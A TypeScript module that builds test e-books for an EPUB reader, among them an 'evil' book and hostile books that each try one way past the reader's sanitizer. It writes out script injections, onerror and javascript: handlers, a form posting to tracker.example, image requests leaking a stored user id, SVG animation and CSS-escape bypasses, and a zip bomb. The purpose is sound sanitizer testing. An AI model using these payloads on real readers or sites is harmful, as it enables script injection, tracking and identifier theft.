// The e-book cases beyond the catalogue's books: a large book for the benchmark, answers without a
// length, with an error status or a redirect, an "evil" book that tries to run a script, reach
// the network and submit a form, and hostile books that each try one way past the sanitizer. All
// are made from code, so nothing binary is committed.

import fs from 'node:fs';
import path from 'node:path';
import { Readable } from 'node:stream';
import type { FastifyInstance } from 'fastify';
import JSZip from 'jszip';
import { books, type Book, type Chapter } from './catalogue';
import { bookFile, coverFile, makeEpub } from './media';
import { LONG_CONTENTS_BOOK, makeLongContentsEpub } from './demo-long-contents';
import { encodePng, writeAtomically } from './media-files';
import type { NewProduct } from './storage';

export const DEMO_BOOKS_PREFIX = '/media/demo/';
const BUILT_AT = new Date('2026-01-01T00:00:00Z');

/** The paths of the cases, relative to /media/ as product file paths are. */
export const demoCases = {
  large: 'demo/large.epub',
  shortChapters: 'demo/short-chapters.epub',
  noLength: 'demo/no-length.epub',
  notFound: 'demo/missing.epub',
  serverError: 'demo/broken.epub',
  redirect: 'demo/moved.epub',
  evil: 'demo/evil.epub',
  hostileParseError: 'demo/hostile-parse-error.epub',
  hostileTypeCase: 'demo/hostile-type-case.epub',
  hostileTypeParameters: 'demo/hostile-type-parameters.epub',
  hostileAnimation: 'demo/hostile-animation.epub',
  hostileCss: 'demo/hostile-css.epub',
  hostileSrcset: 'demo/hostile-srcset.epub',
  hostileAddress: 'demo/hostile-address.epub',
  // Contents of 10,000 entries (demo-long-contents.ts).
  longContents: 'demo/long-contents.epub',
  fixedLayout: 'demo/fixed-layout.epub',
  latin1: 'demo/latin1.epub',
  missingFirst: 'demo/missing-first.epub',
  bomb: 'demo/bomb.epub',
  lyingSizes: 'demo/lying-sizes.epub',
  bigChapter: 'demo/big-chapter.epub',
} as const;
export type DemoCase = keyof typeof demoCases;

export const LARGE_BOOK = { chapters: 200, images: 40, title: 'The Long Atlas' };
/** Chapters of one to two pages on a phone, so a few turns cross several chapters. */
export const SHORT_CHAPTERS_BOOK = { chapters: 60, title: 'The Short Stops' };
/** What the evil book's script would set on the app's window if it ever ran. */
export const EVIL_GLOBAL = '__evilBookRan';
export const EVIL_IMAGE = 'https://tracker.example/pixel.png';
/**
 * Where the hostile books report to: the media host itself, which the page's policy lets pictures,
 * fonts and fetches reach, so only the sanitizer stands in the way.
 */
export const LEAK_PATH = '/media/leak/';

// A small seeded generator, so the large book has the same bytes on every machine.
function random(seed: number): () => number {
  let state = seed >>> 0;
  return () => {
    state = (state + 0x6d2b79f5) >>> 0;
    let t = state;
    t = Math.imul(t ^ (t >>> 15), t | 1);
    t ^= t + Math.imul(t ^ (t >>> 7), t | 61);
    return ((t ^ (t >>> 14)) >>> 0) / 4294967296;
  };
}

const WORDS = (
  'the a of and to in river road map lantern harbour north stone quiet long old night morning town ' +
  'hill valley light small wind rain sea city bridge wall garden letter traveller keeper market ' +
  'window door winter summer salt ferry tide field forest mountain path shadow silver copper bell ' +
  'tower clock lamp ship sail rope anchor island coast cliff meadow orchard river-bank cart horse ' +
  'walked carried watched remembered found opened closed counted waited listened followed turned ' +
  'slowly quietly again always never often almost nearly under over beyond between beside across ' +
  'through before after while because although she he they we it was were had could would said'
).split(' ');

function sentence(next: () => number): string {
  const length = 8 + Math.floor(next() * 13);
  const words = Array.from({ length }, () => WORDS[Math.floor(next() * WORDS.length)] as string);
  const text = words.join(' ');
  return `${text[0]?.toUpperCase()}${text.slice(1)}.`;
}

function largeBookChapters(): Chapter[] {
  const next = random(2239);
  return Array.from({ length: LARGE_BOOK.chapters }, (_, c) => ({
    title: `Chapter ${c + 1}: ${c === 0 ? 'Setting Out' : `Leg ${c + 1} of the Journey`}`,
    paragraphs: [
      c === 0
        ? 'The atlas began where every journey begins, at a door left open in the early morning.'
        : `Leg ${c + 1} started before dawn.`,
      ...Array.from({ length: 18 }, () => Array.from({ length: 6 }, () => sentence(next)).join(' ')),
    ],
  }));
}

export function makeShortChaptersEpub(): Promise<Buffer> {
  const next = random(4177);
  return makeEpub({
    slug: 'the-short-stops',
    title: SHORT_CHAPTERS_BOOK.title,
    author: 'Orvel Test Press',
    description: 'A generated book of 60 short chapters, for measuring page turns across chapters.',
    chapters: Array.from({ length: SHORT_CHAPTERS_BOOK.chapters }, (_, c) => ({
      title: `Stop ${c + 1}`,
      paragraphs: [
        `Stop ${c + 1} begins here.`,
        ...Array.from({ length: 3 + (c % 3) }, () =>
          Array.from({ length: 4 }, () => sentence(next)).join(' '),
        ),
      ],
    })),
  });
}

/** A true-colour PNG of a soft gradient with grain; the grain keeps it from compressing. */
export function grainPng(width: number, height: number, seed: number): Buffer {
  const next = random(seed);
  const row = 1 + width * 3;
  const raw = Buffer.alloc(row * height);
  const hue = [next() * 255, next() * 255, next() * 255];
  for (let y = 0; y < height; y++) {
    raw[y * row] = 0; // filter: none
    for (let x = 0; x < width; x++) {
      for (let k = 0; k < 3; k++) {
        const base = ((hue[k] as number) + (x + y) * 0.4) % 255;
        raw[y * row + 1 + x * 3 + k] = Math.max(0, Math.min(255, base + (next() - 0.5) * 48));
      }
    }
  }
  return encodePng({ width, height, colourType: 2, rows: raw, level: 1 });
}

/** Adds files and manifest items to a book that the media module made, and rewrites files in OEBPS/. */
async function extend(
  epub: Buffer,
  items: { href: string; type: string; data: Buffer | string }[],
  rewrites: Record<string, (text: string) => string>,
): Promise<Buffer> {
  const zip = await JSZip.loadAsync(epub);
  const date = BUILT_AT;
  const opfPath = 'OEBPS/content.opf';
  const opf = (await zip.file(opfPath)?.async('string')) ?? '';
  const manifest = items
    .map((item, i) => `<item id="extra${i}" href="${item.href}" media-type="${item.type}"/>`)
    .join('');
  zip.file(opfPath, opf.replace('</manifest>', `${manifest}</manifest>`), { date });
  for (const item of items) {
    // Pictures are stored: they do not compress, and deflating them only costs start-up time.
    const compression = item.type.startsWith('image/png') ? 'STORE' : 'DEFLATE';
    zip.file(`OEBPS/${item.href}`, item.data, { date, compression });
  }
  for (const [file, rewrite] of Object.entries(rewrites)) {
    const text = (await zip.file(`OEBPS/${file}`)?.async('string')) ?? '';
    zip.file(`OEBPS/${file}`, rewrite(text), { date });
  }
  return zip.generateAsync({
    type: 'nodebuffer',
    compression: 'DEFLATE',
    compressionOptions: { level: 6 },
    // Keeps "mimetype" first and stored, as the media module wrote it.
    streamFiles: false,
  });
}

const chapterFile = (index: number): string => `ch${String(index + 1).padStart(2, '0')}.xhtml`;

export async function makeLargeEpub(): Promise<Buffer> {
  const book: Book = {
    slug: 'the-long-atlas',
    title: LARGE_BOOK.title,
    author: 'Orvel Test Press',
    description: 'A generated book of 200 chapters and 40 plates, about 10 MB, for measuring the reader.',
    chapters: largeBookChapters(),
  };
  const plates: { href: string; type: string; data: Buffer }[] = [];
  for (let i = 0; i < LARGE_BOOK.images; i++) {
    plates.push({ href: `images/plate${i + 1}.png`, type: 'image/png', data: grainPng(330, 250, 100 + i) });
    // Made on the first request: the server goes on answering others meanwhile.
    await new Promise((resolve) => setImmediate(resolve));
  }
  const rewrites: Record<string, (text: string) => string> = {};
  // Every fifth chapter opens with a plate.
  plates.forEach((plate, i) => {
    rewrites[chapterFile(i * 5)] = (text) =>
      text.replace(
        '</h1>',
        `</h1>\n<p class="plate"><img src="${plate.href}" alt="Plate ${i + 1}" style="max-width:100%"/></p>`,
      );
  });
  return extend(await makeEpub(book), plates, rewrites);
}

export async function makeEvilEpub(): Promise<Buffer> {
  const book: Book = {
    slug: 'an-unsafe-book',
    title: 'An Unsafe Book',
    author: 'Nobody Trustworthy',
    description: 'A book that tries what books must not do.',
    chapters: [
      {
        title: 'A Harmless Beginning',
        paragraphs: [
          'This chapter reads like any other, but it carries a script, a tracking image and a form.',
        ],
      },
      { title: 'The Second Page', paragraphs: ['Nothing else happens here.'] },
    ],
  };
  const hostile =
    `<script src="payload.js"></script>` +
    `<script>window.top.${EVIL_GLOBAL} = true; parent.${EVIL_GLOBAL} = true; fetch('/tavrin/probe?evil=1');</script>` +
    `<p><img src="${EVIL_IMAGE}" alt="tracker" onerror="window.top.${EVIL_GLOBAL}='onerror'"/></p>` +
    `<form action="https://tracker.example/collect" method="post"><input name="q" value="secret"/>` +
    `<button type="submit">Send</button></form>` +
    `<p><a href="javascript:window.top.${EVIL_GLOBAL}='link'">A link that runs code</a></p>`;
  return extend(
    await makeEpub(book),
    [{ href: 'payload.js', type: 'application/javascript', data: `window.top.${EVIL_GLOBAL} = 'file';` }],
    { [chapterFile(0)]: (text) => text.replace('</section>', `${hostile}</section>`) },
  );
}

export type HostileCase = Extract<DemoCase, `hostile${string}`>;

const HOSTILE_TITLES: Record<HostileCase, string> = {
  hostileParseError: 'A Book With a Parse Error',
  hostileTypeCase: 'A Book in Capitals',
  hostileTypeParameters: 'A Book With a Charset',
  hostileAnimation: 'A Book That Animates Its Links',
  hostileCss: 'A Book of Escaped Styles',
  hostileSrcset: 'A Book of Picture Sets',
  hostileAddress: 'A Book of Hidden Addresses',
};

/** What a hostile book's first chapter starts with, so a test knows the chapter is shown. */
export const HOSTILE_OPENING = 'This chapter looks like any other.';

/**
 * A book whose first chapter tries one way past the sanitizer. Its addresses name `origin`, the
 * media host that served it, so that a request which got out would tell it who opened which book.
 */
export async function makeHostileEpub(kind: HostileCase, origin: string): Promise<Buffer> {
  const leak = (what: string) => `${origin}${LEAK_PATH}${what}`;
  const run = (what: string) =>
    `window.top.${EVIL_GLOBAL}='${what}';parent.${EVIL_GLOBAL}='${what}';` +
    `new Image().src='${leak(what)}?who='+localStorage.getItem('CapacitorStorage.user_Id')`;
  const scripted = (what: string) =>
    `<script>${run(`${what}-script`)}</script>` +
    `<p><img src="missing.png" alt="" onerror="${run(`${what}-onerror`)}"/><img src="${leak(`${what}-picture`)}" alt=""/></p>`;
  // "t" as a CSS escape: a style sheet reads this as "http:".
  const escaped = (address: string) => address.replace('http:', 'ht\\74p:');
  const svg = (body: string) =>
    `<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" width="240" height="90" viewBox="0 0 240 90">${body}</svg>`;
  const setType = (type: string) => (opf: string) =>
    opf.replace(
      'href="ch01.xhtml" media-type="application/xhtml+xml"',
      `href="ch01.xhtml" media-type="${type}"`,
    );

  const items: { href: string; type: string; data: string }[] = [];
  const rewrites: Record<string, (text: string) => string> = {};
  let head = '';
  let body = '';
  switch (kind) {
    case 'hostileParseError':
      // Well-formed, yet it holds the element a parser puts in place of a document it could not read.
      body = `<parsererror xmlns="http://www.w3.org/1999/xhtml">Not an error at all.</parsererror>${scripted('parse-error')}`;
      break;
    case 'hostileTypeCase':
      body = scripted('type-case');
      rewrites['content.opf'] = setType('TEXT/HTML');
      break;
    case 'hostileTypeParameters':
      body = scripted('type-parameters');
      rewrites['content.opf'] = setType('application/xhtml+xml; charset=utf-8');
      break;
    case 'hostileAnimation':
      body = svg(
        `<a id="animated-set"><text x="10" y="20">A link set by an animation</text>` +
          `<set attributeName="href" to="javascript:${run('animation-set')}"/></a>` +
          `<a id="animated-values"><text x="10" y="45">A link given its address by values</text>` +
          `<animate attributeName="xlink:href" values="#;javascript:${run('animation-values')}" dur="0.1s" fill="freeze"/></a>` +
          `<image width="10" height="10" y="60"><set attributeName="href" to="${leak('animation-image')}"/></image>` +
          `<image width="10" height="10" x="20" y="60"><animate attributeName="xlink:href" from="#" to="${leak('animation-from-to')}" dur="0.1s" fill="freeze"/></image>`,
      );
      break;
    case 'hostileCss':
      items.push({
        href: 'hostile.css',
        type: 'text/css',
        data:
          `@import/**/"${leak('css-import-comment')}";\n@\\69mport url(${leak('css-import-escaped')});\n` +
          `@font-face { font-family: Leaky; src: url(${escaped(leak('css-font'))}); }\n` +
          `.escaped { background: url(${escaped(leak('css-escape'))}); }\n` +
          `.escaped-six { background: url(${leak('css-escape-six').replace('http:', 'ht\\000074 p:')}); }\n` +
          `.commented { background:/**/url(${leak('css-comment')}); }\n` +
          `.image-set { background-image: image-set("${leak('css-image-set')}" 1x); }\n` +
          `.webkit-image-set { background-image: -webkit-image-set(url(${leak('css-webkit-image-set')}) 1x); }\n` +
          `.cursor { cursor: url(${leak('css-cursor')}), auto; }\n` +
          `.list { list-style-image: url("${leak('css-list')}"); }\n` +
          `.font { font-family: Leaky; }\n`,
      });
      head =
        `<link rel="stylesheet" type="text/css" href="hostile.css"/>` +
        `<style>.named { background: u\\72l(${leak('css-escaped-name')}); }</style>`;
      body =
        `<ul class="list"><li class="escaped">One</li><li class="escaped-six">Two</li><li class="commented">Three</li>` +
        `<li class="image-set">Four</li><li class="webkit-image-set">Five</li><li class="cursor">Six</li>` +
        `<li class="font">Seven</li><li class="named">Eight</li>` +
        `<li style="background: url(${escaped(leak('css-style-attribute'))})">Nine</li></ul>` +
        svg(
          `<rect width="20" height="20" fill="url(${leak('svg-fill')}#paint)"/>` +
            `<rect x="30" width="20" height="20" filter="url(${leak('svg-filter')}#f)"/>` +
            `<rect x="60" width="20" height="20" mask="url(${leak('svg-mask')}#m)"/>`,
        );
      break;
    case 'hostileSrcset':
      // The first candidate of each set is the book's own; the one a screen of this density takes is not.
      head = `<link rel="preload" as="image" href="images/cover.svg" imagesrcset="images/cover.svg 4x, ${leak('imagesrcset')} 1x"/>`;
      body =
        `<p><img src="images/cover.svg" srcset="images/cover.svg 4x, ${leak('srcset')} 1x" alt="" width="40"/></p>` +
        `<p><img src="images/cover.svg" srcset="data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7 0.5x,${leak('srcset-after-data')} 1x" alt="" width="40"/></p>` +
        `<picture><source srcset="images/cover.svg 4x, ${leak('picture-source')} 1x"/><img src="images/cover.svg" alt="" width="40"/></picture>`;
      break;
    case 'hostileAddress': {
      // An address parser drops tabs and newlines wherever they are, so this is plain "http:".
      const hidden = (what: string) => leak(what).replace('http:', 'ht&#9;tp:');
      head = `<link rel="stylesheet" type="text/css" href="${hidden('address-stylesheet')}"/>`;
      body =
        `<p><img src="${hidden('address-picture')}" alt=""/></p><video poster="${hidden('address-poster')}" width="40" height="30"></video>` +
        svg(`<image width="10" height="10" href="${hidden('address-svg-image')}"/>`);
      break;
    }
  }
  const book: Book = {
    slug: `hostile-${kind}`,
    title: HOSTILE_TITLES[kind],
    author: 'Nobody Trustworthy',
    description: 'A book that tries one way past the sanitizer.',
    chapters: [
      { title: 'A Harmless Beginning', paragraphs: [HOSTILE_OPENING] },
      { title: 'The Second Page', paragraphs: ['Nothing else happens here.'] },
    ],
  };
  rewrites[chapterFile(0)] = (text) =>
    text.replace('</head>', `${head}</head>`).replace('</section>', `${body}</section>`);
  return extend(await makeEpub(book), items, rewrites);
}

export type OddCase = 'fixedLayout' | 'latin1' | 'missingFirst' | 'bomb' | 'lyingSizes' | 'bigChapter';

const ODD_TITLES: Record<OddCase, string> = {
  fixedLayout: 'A Picture Book',
  latin1: 'A Book in Latin-1',
  missingFirst: 'A Book Without Its Cover Page',
  bomb: 'A Book That Inflates Too Far',
  lyingSizes: 'A Book That Lies About Its Sizes',
  bigChapter: 'A Book With a 40 MB Chapter',
};

/** Words of the odd books' chapters, so a test knows which chapter is shown. */
export const ODD_TEXT = {
  latin1: 'Un café au lait, s’il vous plaît.',
  firstChapter: 'The first chapter is here, though the page before it is not.',
  fixedPage: (page: number) => `Picture page ${page}`,
} as const;

/** About how large the big chapter is: within the limits, and slow to prepare. */
export const BIG_CHAPTER_BYTES = 40 * 1024 * 1024;

/** The big chapter: generated words in paragraphs, compressing as prose does. */
function bigChapter(): Buffer {
  const next = random(4051);
  const parts = [
    '<?xml version="1.0" encoding="UTF-8"?>\n<html xmlns="http://www.w3.org/1999/xhtml"><head><title>Long</title></head><body><section id="ch1"><h1>A Very Long Chapter</h1>\n',
  ];
  let size = parts[0]!.length;
  for (let n = 1; size < BIG_CHAPTER_BYTES; n++) {
    const paragraph = `<p id="p${n}">${Array.from({ length: 4 }, () => sentence(next)).join(' ')}</p>\n`;
    parts.push(paragraph);
    size += paragraph.length;
  }
  parts.push('</section></body></html>\n');
  return Buffer.from(parts.join(''));
}

/** How much the bomb's chapter inflates to, past the reader's limit of 50 MB an entry. */
export const BOMB_BYTES = 60 * 1024 * 1024;

async function rezip(epub: Buffer, change: (zip: JSZip) => Promise<void> | void): Promise<Buffer> {
  const zip = await JSZip.loadAsync(epub);
  await change(zip);
  return zip.generateAsync({ type: 'nodebuffer', compression: 'DEFLATE', streamFiles: false });
}

/** A fixed-size page: an SVG picture with its page number, 600 × 800 as its viewport says. */
function fixedPage(page: number): string {
  const hue = [30, 160, 260][page % 3];
  return (
    `<?xml version="1.0" encoding="UTF-8"?>\n<html xmlns="http://www.w3.org/1999/xhtml"><head><title>Page ${page}</title>` +
    `<meta name="viewport" content="width=600, height=800"/>` +
    `<style>html, body { margin: 0; padding: 0; width: 600px; height: 800px; overflow: hidden; }</style></head><body>` +
    `<svg xmlns="http://www.w3.org/2000/svg" width="600" height="800" viewBox="0 0 600 800">` +
    `<rect width="600" height="800" fill="hsl(${hue}, 60%, 88%)"/>` +
    `<circle cx="300" cy="330" r="170" fill="hsl(${hue}, 55%, 55%)"/>` +
    `<rect x="170" y="560" width="260" height="70" rx="12" fill="hsl(${hue}, 50%, 30%)"/>` +
    `<text x="300" y="740" font-family="sans-serif" font-size="44" text-anchor="middle" fill="#222">${ODD_TEXT.fixedPage(page)}</text>` +
    `</svg></body></html>\n`
  );
}

/** Sets the uncompressed size an entry declares, in its local header and the central directory. */
function declareSize(zip: Buffer, name: string, size: number): Buffer {
  const out = Buffer.from(zip);
  const end = out.lastIndexOf(Buffer.from([0x50, 0x4b, 0x05, 0x06]));
  const entries = out.readUInt16LE(end + 10);
  let at = out.readUInt32LE(end + 16);
  for (let i = 0; i < entries; i++) {
    const nameLength = out.readUInt16LE(at + 28);
    const next = at + 46 + nameLength + out.readUInt16LE(at + 30) + out.readUInt16LE(at + 32);
    if (out.toString('utf8', at + 46, at + 46 + nameLength) === name) {
      out.writeUInt32LE(size, at + 24);
      out.writeUInt32LE(size, out.readUInt32LE(at + 42) + 22);
    }
    at = next;
  }
  return out;
}

/**
 * Books of an odd shape that must still open, or be refused with a message: fixed pages, a chapter
 * in Latin-1, a spine whose first item is not in the book, a chapter that inflates to 60 MB, and a
 * directory that declares a page far smaller than it inflates to.
 */
export async function makeOddEpub(kind: OddCase): Promise<Buffer> {
  const chapters = (titles: string[], first: string): Chapter[] =>
    titles.map((title, i) => ({ title, paragraphs: [i === 0 ? first : 'Nothing else happens here.'] }));
  const book = (chapterList: Chapter[]): Book => ({
    slug: `odd-${kind}`,
    title: ODD_TITLES[kind],
    author: 'Orvel Test Press',
    description: 'A book of an odd shape.',
    chapters: chapterList,
  });
  switch (kind) {
    case 'fixedLayout': {
      const epub = await makeEpub(book(chapters(['Page 1', 'Page 2', 'Page 3'], 'Page 1')));
      return rezip(epub, async (zip) => {
        const opf = (await zip.file('OEBPS/content.opf')?.async('string')) ?? '';
        zip.file(
          'OEBPS/content.opf',
          opf
            .replace(
              '</metadata>',
              '<meta property="rendition:layout">pre-paginated</meta><meta property="rendition:spread">none</meta></metadata>',
            )
            // A picture book opens at its first picture.
            .replace('<itemref idref="cover"/>', ''),
          { date: BUILT_AT },
        );
        for (const page of [1, 2, 3])
          zip.file(`OEBPS/${chapterFile(page - 1)}`, fixedPage(page), { date: BUILT_AT });
      });
    }
    case 'latin1': {
      const epub = await makeEpub(book(chapters(['Au Café', 'Later'], ODD_TEXT.latin1)));
      return rezip(epub, async (zip) => {
        const text = (await zip.file(`OEBPS/${chapterFile(0)}`)?.async('string')) ?? '';
        const declared = text
          .replace(/^<\?xml[^>]*\?>/, '<?xml version="1.0" encoding="ISO-8859-1"?>')
          // Latin-1 has no curly apostrophe.
          .replace(/’/g, "'");
        zip.file(`OEBPS/${chapterFile(0)}`, Buffer.from(declared, 'latin1'), { date: BUILT_AT });
      });
    }
    case 'missingFirst': {
      const epub = await makeEpub(book(chapters(['The First Chapter', 'Later'], ODD_TEXT.firstChapter)));
      return rezip(epub, (zip) => void zip.remove('OEBPS/cover.xhtml'));
    }
    case 'bomb': {
      const epub = await makeEpub(book(chapters(['A Long Chapter'], 'It goes on.')));
      return rezip(epub, (zip) => {
        const filler = Buffer.alloc(BOMB_BYTES, ' ');
        zip.file(
          `OEBPS/${chapterFile(0)}`,
          Buffer.concat([
            Buffer.from('<?xml version="1.0"?><html xmlns="http://www.w3.org/1999/xhtml"><body><p>'),
            filler,
            Buffer.from('</p></body></html>'),
          ]),
          { date: BUILT_AT, compression: 'DEFLATE', compressionOptions: { level: 9 } },
        );
      });
    }
    case 'bigChapter': {
      const epub = await makeEpub(book(chapters(['A Very Long Chapter'], 'It goes on.')));
      return rezip(epub, (zip) => void zip.file(`OEBPS/${chapterFile(0)}`, bigChapter(), { date: BUILT_AT }));
    }
    case 'lyingSizes': {
      // The first page shown is the cover; its directory entry says it is 64 bytes.
      const epub = await makeEpub(book(chapters(['After the Cover'], 'It never shows.')));
      return declareSize(epub, 'OEBPS/cover.xhtml', 64);
    }
  }
}

// Made once, then read from the data directory on later starts.
function cached(file: string, make: () => Promise<Buffer>): () => Promise<Buffer> {
  let pending: Promise<Buffer> | undefined;
  return () => {
    pending ??= (async () => {
      if (fs.existsSync(file)) return fs.readFileSync(file);
      const bytes = await make();
      writeAtomically(file, bytes);
      return bytes;
    })();
    pending.catch(() => (pending = undefined));
    return pending;
  };
}

/** A product of the e-book shelf that opens one of the cases. */
export function demoCaseProduct(kind: DemoCase): NewProduct {
  const cover = books[0] as Book;
  const names: Record<DemoCase, string> = {
    large: LARGE_BOOK.title,
    shortChapters: SHORT_CHAPTERS_BOOK.title,
    noLength: 'A Book Without a Length',
    notFound: 'A Missing Book',
    serverError: 'A Broken Server',
    redirect: 'A Moved Book',
    evil: 'An Unsafe Book',
    longContents: LONG_CONTENTS_BOOK.title,
    ...HOSTILE_TITLES,
    ...ODD_TITLES,
  };
  return {
    name: names[kind],
    imagePath: coverFile(cover.slug),
    fileName: path.basename(demoCases[kind]),
    filePath: demoCases[kind],
    description: names[kind],
    price: '0',
    language: 'English',
    link: 'ENABLE',
  };
}

export function addDemoBookRoutes(app: FastifyInstance, options: { mediaDir: string }): void {
  const large = cached(path.join(options.mediaDir, 'demo', 'large.epub'), makeLargeEpub);
  const evil = cached(path.join(options.mediaDir, 'demo', 'evil.epub'), makeEvilEpub);
  const longContents = cached(
    path.join(options.mediaDir, 'demo', 'long-contents.epub'),
    makeLongContentsEpub,
  );
  const shortChapters = cached(
    path.join(options.mediaDir, 'demo', 'short-chapters.epub'),
    makeShortChaptersEpub,
  );
  const plain = () => makeEpub(books[0] as Book);
  const epubHeaders = { 'Content-Type': 'application/epub+zip', 'Cache-Control': 'no-store' };

  app.get(`${DEMO_BOOKS_PREFIX}large.epub`, async (_request, reply) =>
    reply.headers(epubHeaders).send(await large()),
  );
  app.get(`${DEMO_BOOKS_PREFIX}short-chapters.epub`, async (_request, reply) =>
    reply.headers(epubHeaders).send(await shortChapters()),
  );
  app.get(`${DEMO_BOOKS_PREFIX}evil.epub`, async (_request, reply) =>
    reply.headers(epubHeaders).send(await evil()),
  );
  app.get(`${DEMO_BOOKS_PREFIX}long-contents.epub`, async (_request, reply) =>
    reply.headers(epubHeaders).send(await longContents()),
  );
  for (const kind of Object.keys(HOSTILE_TITLES) as HostileCase[]) {
    // Made for each request: they are small, and each names the host it was asked from.
    app.get(`/media/${demoCases[kind]}`, async (request, reply) =>
      reply.headers(epubHeaders).send(await makeHostileEpub(kind, `${request.protocol}://${request.host}`)),
    );
  }
  for (const kind of Object.keys(ODD_TITLES) as OddCase[]) {
    // Kept in memory: small, and made anew whenever the server starts.
    let made: Promise<Buffer> | undefined;
    app.get(`/media/${demoCases[kind]}`, async (_request, reply) => {
      made ??= makeOddEpub(kind);
      made.catch(() => (made = undefined));
      return reply.headers(epubHeaders).send(await made);
    });
  }
  app.get(`${DEMO_BOOKS_PREFIX}no-length.epub`, async (_request, reply) => {
    const bytes = await plain();
    // A stream of unknown size goes out chunked, without Content-Length.
    return reply.headers(epubHeaders).send(Readable.from([bytes.subarray(0, 4096), bytes.subarray(4096)]));
  });
  app.get(`${DEMO_BOOKS_PREFIX}missing.epub`, async (_request, reply) =>
    reply.code(404).type('text/html; charset=utf-8').send('<!doctype html><h1>Not found</h1>\n'),
  );
  app.get(`${DEMO_BOOKS_PREFIX}broken.epub`, async (_request, reply) =>
    reply.code(500).type('text/html; charset=utf-8').send('<!doctype html><h1>Server error</h1>\n'),
  );
  app.get(`${DEMO_BOOKS_PREFIX}moved.epub`, async (_request, reply) =>
    reply
      .code(302)
      .header('Location', `/media/${bookFile((books[0] as Book).slug)}`)
      .send(),
  );
}
